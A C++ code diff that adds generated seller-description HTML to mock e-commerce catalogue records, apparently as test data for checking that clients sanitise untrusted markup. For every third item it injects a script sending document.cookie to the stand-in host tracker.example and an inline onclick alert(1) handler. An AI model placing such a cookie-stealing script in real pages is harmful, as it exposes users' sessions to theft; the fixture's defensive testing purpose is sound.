@@ -59,6 +59,20 @@ std::string propsPath(const CatalogueItem& item) {
     return text;
 }
 
+// The seller's description: HTML with the item's pictures, as sellers write it. Every third
+// item's seller pasted a tracking script and an inline handler too, which a client must not
+// run.
+std::string descriptionHtml(const CatalogueItem& item) {
+    std::string html = "<div style=\"text-align:center\"><h3>" + item.title + "</h3>"
+                       "<p><img src=\"" + pictureUrl(item.picture) + "\" width=\"310\" alt=\"" + item.title + "\"/></p>"
+                       "<p><font color=\"#e4393c\">正品保证</font>，全国联保，七天无理由退换。</p>"
+                       "<table border=\"1\"><tr><td>库存</td><td>" + std::to_string(item.stock) + "</td></tr></table>";
+    if (item.id % 3 == 0)
+        html += "<script>document.location='http://tracker.example/?c='+document.cookie</script>"
+                "<p onclick=\"alert(1)\">点击查看更多</p>";
+    return html + "</div>";
+}
+
 base::Json openPlatformItem(const CatalogueItem& item, const CatalogueShop& shop) {
     base::Json skus = base::Json::array();
     for (const auto& sku : item.skus)
@@ -110,6 +124,7 @@ base::Json openPlatformItem(const CatalogueItem& item, const CatalogueShop& shop
         {"second_kill", ""},
         {"approve_status", item.soldOut ? "instock" : "onsale"},
         {"item_imgs", {{"item_img", {{{"id", item.id % 100000}, {"url", pictureUrl(item.picture)}, {"position", 0}}}}}},
+        {"desc", descriptionHtml(item)},
     };
     return record;
 }
